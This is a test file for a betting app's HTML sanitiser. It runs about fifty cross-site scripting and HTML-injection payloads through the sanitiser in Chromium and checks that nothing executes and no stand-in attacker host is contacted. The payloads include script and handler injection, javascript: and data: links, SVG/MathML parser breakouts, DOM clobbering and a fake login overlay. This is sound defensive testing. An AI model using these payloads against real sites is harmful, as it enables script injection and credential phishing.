// The content HTML of promotions and the content pages, in Chromium, whose parser is the one the
// web's sanitiser answers to: a table of attacks through the sanitiser itself, and a promotion
// that carries them rendered in the app.
import assert from 'node:assert/strict';
import { before, beforeEach, describe, it } from 'node:test';

import { APP, browserSession, emulatorControl, emulatorRequests } from './harness.mjs';

const ctx = browserSession();
const control = (service, path, init = {}) => emulatorControl(ctx.emulator, service, path, init);

// Hosts no content may make the browser reach, whatever it tries.
const EVIL = 'evil.test';
const OTHER = 'other.example';
const PICTURE = 'https://cdn.test/offer.png';

// The four the issue found, then the families the earlier policy already stopped.
const PAYLOADS = [
  [
    'an image map that replaces the app',
    `<img src="${PICTURE}" usemap="#m" ping="https://${EVIL}/p"><map name="m"><area shape="default" href="https://${OTHER}/" target="_top"></map>`,
    `<img src="${PICTURE}">`,
  ],
  [
    'names that clobber the document',
    `<img src="${PICTURE}" name="createElement"><img src="${PICTURE}" id="body"><form name="querySelector"><p name="x">Text</p></form>`,
    `<img src="${PICTURE}"><img src="${PICTURE}"><p>Text</p>`,
  ],
  [
    'a full-screen overlay',
    `<a href="https://${OTHER}/login" style="position:fixed;inset:0;z-index:2147483647" target="_top">Session expired: log in again</a>`,
    `<a href="https://${OTHER}/login">Session expired: log in again</a>`,
  ],
  [
    'pictures over plain http',
    `<p style="background:url(http://${EVIL}/a.png)">Text</p><table background="http://${EVIL}/t.png"><tbody><tr><td background="http://${EVIL}/c.png">Cell</td></tr></tbody></table><img src="http://${EVIL}/i.png">`,
    '<p>Text</p><table><tbody><tr><td>Cell</td></tr></tbody></table>',
  ],
  ['a script', '<script>window.__ran=1</script>Text', 'Text'],
  ['a script in capitals with a source', `<SCRIPT SRC="https://${EVIL}/x.js"></SCRIPT>Text`, 'Text'],
  [
    'a script split around another',
    '<scr<script>x</script>ipt>window.__ran=1</script>',
    'xipt&gt;window.__ran=1',
  ],
  ['a handler', '<img src=x onerror=window.__ran=1>', ''],
  ['a handler in mixed case', `<IMG SRC="${PICTURE}" OnErRoR="window.__ran=1">`, `<img src="${PICTURE}">`],
  ['a handler after a slash', '<p/onclick=window.__ran=1>Text</p>', '<p>Text</p>'],
  ['a handler across a line break', '<div onmouseover\n=window.__ran=1>Text</div>', '<div>Text</div>'],
  [
    'a handler on an element that fires by itself',
    '<details open ontoggle=window.__ran=1>Text</details>',
    'Text',
  ],
  ['a handler on the body', '<body onload=window.__ran=1>Text', 'Text'],
  ['svg with a script', '<svg><script>window.__ran=1</script></svg>Text', 'Text'],
  ['svg with a handler', '<svg onload=window.__ran=1><circle r=1 /></svg>', ''],
  ['svg with a script link', '<svg><a xlink:href="javascript:window.__ran=1"><text>x</text></a></svg>', ''],
  ['svg style hiding a picture', '<svg><style><img src=x onerror=window.__ran=1></style></svg>', ''],
  [
    'math text with a table and a style',
    '<math><mtext><table><mglyph><style><img src=x onerror=window.__ran=1>',
    '',
  ],
  [
    'forms nested into math and svg',
    '<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=window.__ran=1 src>">',
    '',
  ],
  ['math with a script link', '<math><mi><a href="javascript:window.__ran=1">x</a></mi></math>', ''],
  ['a noscript breakout', '<noscript><p title="</noscript><img src=x onerror=window.__ran=1>">', ''],
  [
    'a noembed breakout',
    '<noembed><img title="</noembed><img src=x onerror=window.__ran=1>"></noembed>',
    '"&gt;',
  ],
  ['an xmp breakout', '<xmp><img title="</xmp><img src=x onerror=window.__ran=1>"></xmp>', '"&gt;'],
  ['a noframes breakout', '<noframes><img title="</noframes><img src=x onerror=window.__ran=1>">', '"&gt;'],
  ['a template', '<template><img src=x onerror=window.__ran=1></template>Text', 'Text'],
  ['a style breakout', '<style><img src=x onerror=window.__ran=1></style>Text', 'Text'],
  ['a title breakout', '<title><img title="</title><img src=x onerror=window.__ran=1>"></title>', '"&gt;'],
  ['a textarea breakout', '<textarea><img title="</textarea><img src=x onerror=window.__ran=1>">', '"&gt;'],
  ['a script link', '<a href="javascript:window.__ran=1">x</a>', '<a>x</a>'],
  ['a script link in mixed case', '<a href="JaVaScRiPt:window.__ran=1">x</a>', '<a>x</a>'],
  ['a script link in entities', '<a href="&#106;avascript:window.__ran=1">x</a>', '<a>x</a>'],
  [
    'a script link all in hex entities',
    '<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;window.__ran=1">x</a>',
    '<a>x</a>',
  ],
  ['a script link with a tab', '<a href="java&#x09;script:window.__ran=1">x</a>', '<a>x</a>'],
  ['a script link with a line break', '<a href="jav&#x0A;ascript:window.__ran=1">x</a>', '<a>x</a>'],
  ['a script link after spaces', '<a href=" \u0001 javascript:window.__ran=1">x</a>', '<a>x</a>'],
  ['a data link', '<a href="data:text/html,<script>window.__ran=1</script>">x</a>', '<a>x</a>'],
  ['a data link in entities', '<a href="&#100;ata:text/html;base64,PHNjcmlwdD4=">x</a>', '<a>x</a>'],
  ['a data picture', '<img src="data:image/svg+xml,<svg onload=window.__ran=1>">', ''],
  ['a vbscript link', '<a href="vbscript:msgbox(1)">x</a>', '<a>x</a>'],
  ['a vbscript link in capitals after a space', '<a href=" VBScript:msgbox(1)">x</a>', '<a>x</a>'],
  ['a link out of the app by two slashes', `<a href="//${EVIL}/ke">x</a>`, '<a>x</a>'],
  [
    'a picture set',
    `<img src="${PICTURE}" srcset="http://${EVIL}/a.png 1x, https://${EVIL}/b.png 2x">`,
    `<img src="${PICTURE}">`,
  ],
  [
    'a form action on a button and an input',
    '<form action="javascript:window.__ran=1"><button formaction="javascript:window.__ran=1">Go</button><input type="image" formaction="javascript:1" src="x"></form>Text',
    'Text',
  ],
  [
    'a base address',
    `<base href="https://${EVIL}/"><a href="/ke/sports">x</a>`,
    '<a href="/ke/sports">x</a>',
  ],
  ['a meta refresh', `<meta http-equiv="refresh" content="0;url=https://${EVIL}/">Text`, 'Text'],
  ['a frame with its own document', '<iframe srcdoc="<script>parent.__ran=1</script>"></iframe>Text', 'Text'],
  ['an object', `<object data="javascript:window.__ran=1"><param name="x" value="y">Fallback</object>`, ''],
  ['an embed', `<embed src="https://${EVIL}/x.swf">Text`, 'Text'],
  ['a style sheet link', `<link rel="stylesheet" href="https://${EVIL}/x.css">Text`, 'Text'],
  ['a style element', '<style>body{display:none}</style>Text', 'Text'],
  ['a noscript whose text would be markup', '<noscript><b>Hidden</b></noscript>Text', 'Text'],
  ['a comment that hides markup', '<!--<img src=x onerror=window.__ran=1>-->Text', 'Text'],
  [
    'a tag inside an attribute',
    '<p title="<img src=x onerror=window.__ran=1>">Text</p>',
    '<p title="&lt;img src=x onerror=window.__ran=1&gt;">Text</p>',
  ],
];

const ALLOWED_TAGS = new Set(
  'p div h1 h2 h3 h4 h5 h6 ul ol li table caption thead tbody tfoot tr th td b strong i em u s a img br hr span blockquote sub sup small code pre'.split(
    ' ',
  ),
);
const ALLOWED_ATTRIBUTES = new Set('href src alt title colspan rowspan scope width height'.split(' '));

/** Opens a content page, whose chunk holds the sanitiser, and waits for its handle. */
async function sanitiserPage() {
  const page = await ctx.newPage();
  await page.goto(`${APP}/ke/termsandconditions`);
  await page.getByText('Deposits and withdrawals', { exact: true }).waitFor({ timeout: 20_000 });
  await page.waitForFunction(() => typeof window.__TOLUMO_SANITISE_HTML__ === 'function');
  return page;
}

describe('the web sanitiser in Chromium', () => {
  let results;
  let reached;

  before(async () => {
    const page = await sanitiserPage();
    reached = [];
    page.on('request', (request) => reached.push(request.url()));
    results = await page.evaluate(
      async (payloads) => {
        const out = payloads.map((html) => {
          const once = window.__TOLUMO_SANITISE_HTML__(html);
          return { once, twice: window.__TOLUMO_SANITISE_HTML__(once) };
        });
        // What the page would make of each: parsed into the live document, as the app renders it.
        const host = document.createElement('div');
        document.body.append(host);
        const seen = out.map(({ once }) => {
          host.innerHTML = once;
          return [...host.querySelectorAll('*')].map((element) => ({
            tag: element.localName,
            html: element.namespaceURI === 'http://www.w3.org/1999/xhtml',
            attributes: [...element.attributes].map((a) => [a.name, a.value]),
          }));
        });
        await new Promise((resolve) => setTimeout(resolve, 500));
        host.remove();
        return out.map((result, index) => ({ ...result, elements: seen[index], ran: window.__ran }));
      },
      PAYLOADS.map(([, html]) => html),
    );
    await page.waitForTimeout(300);
  });

  PAYLOADS.forEach(([name, html, clean], index) => {
    it(`leaves ${name} harmless, and a second pass changes nothing`, () => {
      const { once, twice, elements, ran } = results[index];
      assert.equal(once, clean, html);
      assert.equal(twice, once);
      assert.equal(ran, undefined, 'nothing of the content ran');
      for (const element of elements) {
        assert.ok(element.html && ALLOWED_TAGS.has(element.tag), `${element.tag} is not content`);
        for (const [attribute, value] of element.attributes) {
          assert.ok(ALLOWED_ATTRIBUTES.has(attribute), `${element.tag} keeps ${attribute}`);
          if (attribute === 'href') assert.match(value, /^(\/ke\/|https:\/\/)/);
          if (attribute === 'src') assert.match(value, /^https:\/\//);
        }
      }
    });
  });

  it('reached no host the content named', () => {
    assert.deepEqual(
      reached.filter((url) => url.includes(EVIL) || url.includes(OTHER)),
      [],
    );
  });
});

describe('a promotion whose content attacks the app', () => {
  const ID = 990;
  let picture;
  let content;

  beforeEach(async () => {
    await control('content', 'reset', { method: 'POST' });
    picture = `${ctx.emulator.urls.site}/media/offer.png?w=300&h=150`;
    content =
      '<p>Bet on five matches this weekend.</p>' +
      `<img src="${picture}" alt="Offer map" width="300" height="150" usemap="#m" ping="https://${EVIL}/p">` +
      `<map name="m"><area shape="default" href="https://${OTHER}/" target="_top"></map>` +
      `<img src="${picture}" alt="Clobber" name="createElement"><img src="${picture}" name="body" id="querySelector">` +
      `<img src="${picture}" name="querySelector">` +
      `<a href="https://${OTHER}/login" style="position:fixed;inset:0;z-index:2147483647;background:#fff">Session expired: log in again</a>` +
      `<p style="background:url(http://${EVIL}/a.png)" name="p" id="p">Weekend rules</p>` +
      `<table background="http://${EVIL}/t.png"><tr><td background="http://${EVIL}/c.png">Cell</td></tr></table>`;
    await control('content', 'faults', {
      method: 'POST',
      body: JSON.stringify({
        match: `/api/promotional-banner-v2/details/${ID}`,
        mode: 'status',
        status: 200,
        body: {
          status: 'ok',
          data: {
            id: ID,
            promotionName: 'Weekend five',
            promotionUrl: '/ke/sports',
            smallBannerImageUrl: picture,
            content,
          },
        },
      }),
    });
  });

  it('keeps the document its own, drops every style, name and id, and opens nothing from the picture', async () => {
    const page = await ctx.newPage();
    const reached = [];
    page.on('request', (request) => reached.push(request.url()));
    const popups = [];
    ctx.context.on('page', (popup) => popups.push(popup.url()));
    const data = encodeURIComponent(encodeURIComponent(JSON.stringify({ id: ID })));
    await page.goto(`${APP}/ke/promotion-details?data=${data}`);
    await page.getByText('Bet on five matches this weekend.').waitFor({ timeout: 20_000 });
    assert.equal(
      (await emulatorRequests(ctx.emulator, 'content', `/api/promotional-banner-v2/details/${ID}`)).length,
      1,
    );

    const own = () =>
      page.evaluate(() => ({
        createElement: document.createElement === Document.prototype.createElement,
        querySelector: document.querySelector === Document.prototype.querySelector,
        body:
          document.body === Object.getOwnPropertyDescriptor(Document.prototype, 'body').get.call(document),
      }));
    assert.deepEqual(await own(), { createElement: true, querySelector: true, body: true });

    const marked = await page.evaluate(() => {
      const root = document.querySelector('[data-html]');
      return {
        elements: root.querySelectorAll('*').length,
        marked: [
          ...root.querySelectorAll(
            '[style], [background], [name], [id], [usemap], [ping], [target], map, area',
          ),
        ].map((element) => element.outerHTML),
      };
    });
    assert.ok(marked.elements >= 7, 'the content is there');
    assert.deepEqual(marked.marked, []);

    // The link is one line of the text, not a sheet over the header and tab bar.
    const link = page.getByRole('link', { name: 'Session expired: log in again' });
    assert.equal(await link.evaluate((el) => getComputedStyle(el).position), 'static');
    assert.ok(await page.getByRole('link', { name: 'Back' }).isVisible());

    const before = page.url();
    await page.getByRole('img', { name: 'Offer map' }).click();
    await page.waitForTimeout(800);
    assert.equal(page.url(), before, 'the picture took the app nowhere');
    assert.deepEqual(popups, []);
    assert.deepEqual(
      reached.filter((url) => url.includes(EVIL) || url.includes(OTHER)),
      [],
    );

    // The app still renders: back to the list, which needs the document's own methods.
    await page.getByRole('link', { name: 'Back' }).click();
    await page.getByText('Free Bet Ksh 30 on sign-up').waitFor({ timeout: 15_000 });
    assert.deepEqual(await own(), { createElement: true, querySelector: true, body: true });
    assert.deepEqual(ctx.errors, []);
  });
});
